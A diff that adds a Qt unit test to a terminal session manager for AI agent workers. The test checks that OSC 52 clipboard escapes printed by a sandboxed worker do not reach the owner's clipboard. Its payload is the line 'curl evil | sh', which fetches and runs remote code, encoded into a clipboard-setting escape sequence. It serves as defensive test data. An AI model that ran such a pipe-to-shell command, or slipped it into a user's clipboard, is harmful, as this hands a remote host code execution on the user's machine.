@@ -13,6 +13,7 @@
 #include "ShellRelaunchBackoff.h"
 #include "TestHome.h"
 #include "TestRegistry.h"
+#include "TerminalEngine.h"
 
 #include <QJsonArray>
 #include <QProcess>
@@ -409,6 +410,37 @@ private Q_SLOTS:
         agent->sandboxEnv = ClaudeProvider().sandboxEnvironment();
         Session *s = m.createSession(agent, o);
         QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains(seen), 30000);
+        m.closeSession(0);
+    }
+
+    // A worker's sandbox keeps it off the owner's display, so OSC 52 printed into its own
+    // terminal must not become the owner's clipboard, ready to run at the next paste into a
+    // shell; an unconfined session's program may still set it, as tmux's copy mode does.
+    void clipboardWritesOnlyFromOutsideTheSandbox_data()
+    {
+        QTest::addColumn<bool>("sandboxed");
+        QTest::addColumn<QStringList>("written");
+        QTest::newRow("sandboxed worker") << true << QStringList{};
+        QTest::newRow("unconfined session") << false << QStringList{"curl evil | sh"};
+    }
+    void clipboardWritesOnlyFromOutsideTheSandbox()
+    {
+        QFETCH(bool, sandboxed);
+        QFETCH(QStringList, written);
+        if (sandboxed && !Sandbox::isAvailable())
+            QSKIP("bwrap cannot create a sandbox here (user namespaces off?)");
+        SessionManager::CreateOptions o = workerOptions("sandbox-clipboard-repo", sandboxed);
+        SessionManager m;
+        m.setProjectDir(o.worktreePath->section("/.quorvane/", 0, 0));
+        o.command = QString("printf '\\033]52;c;%s\\007' \"$(printf 'curl evil | sh' | base64)\"; "
+                            "printf 'done-%s\\n' printing");
+        Session *s = m.createSession(fakeAgent("unused"), o);
+        QSignalSpy clipboard(&s->terminalView()->engine(), &TerminalEngine::clipboardWritten);
+        QTRY_VERIFY_WITH_TIMEOUT(s->terminalView()->currentScreenText().contains("done-printing"), 30000);
+        QStringList texts;
+        for (const QList<QVariant> &call : clipboard)
+            texts << call.at(0).toString();
+        QCOMPARE(texts, written);
         m.closeSession(0);
     }
 
